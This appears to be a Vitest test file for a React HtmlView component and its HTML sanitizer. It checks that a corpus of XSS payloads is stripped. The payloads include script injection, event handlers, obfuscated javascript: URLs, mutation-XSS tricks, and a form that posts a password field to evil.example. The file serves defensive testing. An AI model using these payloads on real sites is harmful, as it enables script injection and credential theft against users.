// @vitest-environment jsdom
import { act } from 'react';
import { createRoot, type Root } from 'react-dom/client';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { HtmlView, sanitizeHtml } from './HtmlView';

(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;

/** Parses sanitised output so the checks look at elements, not at spelling. */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

function attributesOf(box: Element): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].map((a) => `${el.nodeName.toLowerCase()}[${a.name}=${a.value}]`),
  );
}

const hostile: Array<[string, string]> = [
  ['script tag', '<p>Wash</p><script>window.__pwned = 1</script>'],
  ['script split by nesting', '<scr<script>ipt>window.__pwned=1</scr</script>ipt>'],
  ['event handler on an image', '<img src="x" onerror="window.__pwned=1">'],
  ['event handler on a block', '<div onmouseover="window.__pwned=1" onclick="window.__pwned=1">hover</div>'],
  ['javascript: link', '<a href="javascript:window.__pwned=1">tap</a>'],
  ['javascript: link with entities and spaces', '<a href=" &#106;ava&#x73;cript:window.__pwned=1">tap</a>'],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
  ['javascript: picture', '<img src="javascript:window.__pwned=1"><img src="  JaVaScRiPt:alert(1)">'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
  [
    'form that posts away',
    '<form action="https://evil.example/steal" method="post"><input name="pw"><button formaction="https://evil.example">go</button></form>',
  ],
  ['iframe', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['style tag reaching the page', '<style>body{display:none} .screen-page{background:red}</style><p>x</p>'],
  ['style attribute laying a box over the screen', '<div style="position:fixed;inset:0;z-index:9999;background:red">cover</div>'],
  ['CSS escape in a style attribute', '<div style="background:url(\\6a\\61vascript:alert(1))">x</div>'],
  ["the app's own classes and ids", '<div class="ov-backdrop screen-page" id="root">cover</div>'],
  ['svg with script', '<svg><script>window.__pwned=1</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['svg onload', '<svg onload="window.__pwned=1"><animate onbegin="window.__pwned=1" attributeName="x"/></svg>'],
  [
    'math namespace confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>',
  ],
  ['base and meta redirect', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['link to a stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  [
    'autoplaying media',
    '<video autoplay src="https://evil.example/x.mp4"></video><audio autoplay src="https://evil.example/x.mp3"></audio>',
  ],
  ['dialog and popover', '<dialog open>over</dialog><div popover>pop</div>'],
  [
    'image map link',
    '<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,99,99"></map><img src="https://shop.test/a.png" usemap="#m">',
  ],
  ['template hiding markup', '<template><img src=x onerror="window.__pwned=1"></template>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>'],
];

describe('sanitizeHtml', () => {
  it.each(hostile)('%s: nothing that runs, submits, embeds, styles or escapes its box survives', (_name, fragment) => {
    const box = parsed(fragment);
    expect(
      box.querySelectorAll(
        'script, style, iframe, object, embed, form, input, button, svg, math, base, meta, link, video, audio, dialog, map, area, template, noscript',
      ),
    ).toHaveLength(0);
    for (const attr of attributesOf(box)) {
      expect(attr).not.toMatch(/^\w+\[(on\w+|style|class|id|popover|action|formaction|usemap|srcdoc)=/);
      expect(attr).not.toMatch(/javascript:|vbscript:|data:text/i);
    }
    for (const a of box.querySelectorAll('a[href]')) expect(a.getAttribute('href')).toMatch(/^(https?:|mailto:|tel:)/);
  });

  it('keeps the formatting a description uses', () => {
    const box = parsed(
      '<p>Full <b>interior</b> clean</p><ul><li><strong>Vacuum</strong></li><li><em>Shampoo</em></li></ul><ol start="2"><li>x</li></ol>' +
        '<table><tr><td colspan="2">cell</td></tr></table><img src="https://shop.test/a.png" alt="car" width="400"><h3>Note</h3><br><hr>',
    );
    expect(box.querySelectorAll('p, b, ul, li, strong, em, ol, table, td, img, h3, br, hr')).toHaveLength(15);
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://shop.test/a.png');
    expect(box.textContent).toContain('Full interior clean');
  });

  it.each([
    ['https://shop.test/terms', 'https://shop.test/terms'],
    ['mailto:hello@shop.test', 'mailto:hello@shop.test'],
    ['tel:+61730000000', 'tel:+61730000000'],
  ])('a link to %s keeps href %s and always opens in a new window', (href, kept) => {
    const a = parsed(`<a href="${href}" target="_self">x</a>`).querySelector('a')!;
    expect(a.getAttribute('href')).toBe(kept);
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['a relative address', '<a href="/relative/page">Read the <b>details</b></a>'],
    ['an anchor', '<a href="#top">Read the <b>details</b></a>'],
    ['a javascript: address', '<a href="javascript:alert(1)">Read the <b>details</b></a>'],
    ['no address at all', '<a name="x">Read the <b>details</b></a>'],
  ])('a link with %s becomes its text, formatting kept', (_name, fragment) => {
    const box = parsed(`<p>${fragment}, then more</p>`);
    expect(box.querySelectorAll('a')).toHaveLength(0);
    expect(box.querySelector('p')?.innerHTML).toBe('Read the <b>details</b>, then more');
  });

  it.each([
    ['x', false],
    ['/media/a.png', false],
    ['javascript:alert(1)', false],
    ['data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=', false],
    ['https://shop.test/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
  ])('a picture at %s is kept: %s', (src, kept) => {
    expect(parsed(`<p>x<img src="${src}" alt="a"></p>`).querySelectorAll('img')).toHaveLength(kept ? 1 : 0);
  });

  it('reads text that only looks like markup as text', () => {
    const box = parsed('5 &lt; 6 &amp;&amp; <b>7 > 6</b>');
    expect(box.textContent).toBe('5 < 6 && 7 > 6');
  });
});

describe('HtmlView', () => {
  let root: Root;
  let host: HTMLDivElement;
  beforeEach(() => {
    host = document.createElement('div');
    document.body.appendChild(host);
    root = createRoot(host);
  });
  afterEach(() => {
    act(() => root.unmount());
    document.body.innerHTML = '';
    delete (window as { __pwned?: number }).__pwned;
  });

  function click(el: Element): MouseEvent {
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    act(() => void el.dispatchEvent(event));
    return event;
  }

  it('a tapped link goes to the system, never inside the app; the text of one without a safe address is a tap on what holds it', () => {
    const open = vi.spyOn(window, 'open').mockImplementation(() => null);
    const holder = vi.fn();
    act(() =>
      root.render(
        <div onClick={holder}>
          <HtmlView html={'<p><a href="https://shop.test/t"><b>terms</b></a> <a href="javascript:alert(1)"><i>details</i></a></p>'} />
        </div>,
      ),
    );
    const [good] = host.querySelectorAll('a');
    const first = click(good.querySelector('b')!);
    expect(first.defaultPrevented).toBe(true);
    expect(open).toHaveBeenCalledWith('https://shop.test/t', '_blank', 'noopener,noreferrer');
    expect(holder).not.toHaveBeenCalled();
    const second = click(host.querySelector('i')!);
    expect(second.defaultPrevented).toBe(false);
    expect(holder).toHaveBeenCalledTimes(1);
    expect(open).toHaveBeenCalledTimes(1);
  });

  it('rendering the hostile corpus runs nothing and adds nothing outside its box', () => {
    act(() => root.render(<HtmlView className="desc" html={hostile.map(([, f]) => f).join('')} />));
    for (const el of host.querySelectorAll('.desc *')) el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
    expect(document.body.children).toHaveLength(1);
    expect(document.head.querySelectorAll('style, link, base, meta')).toHaveLength(0);
    expect(host.children).toHaveLength(1);
  });
});
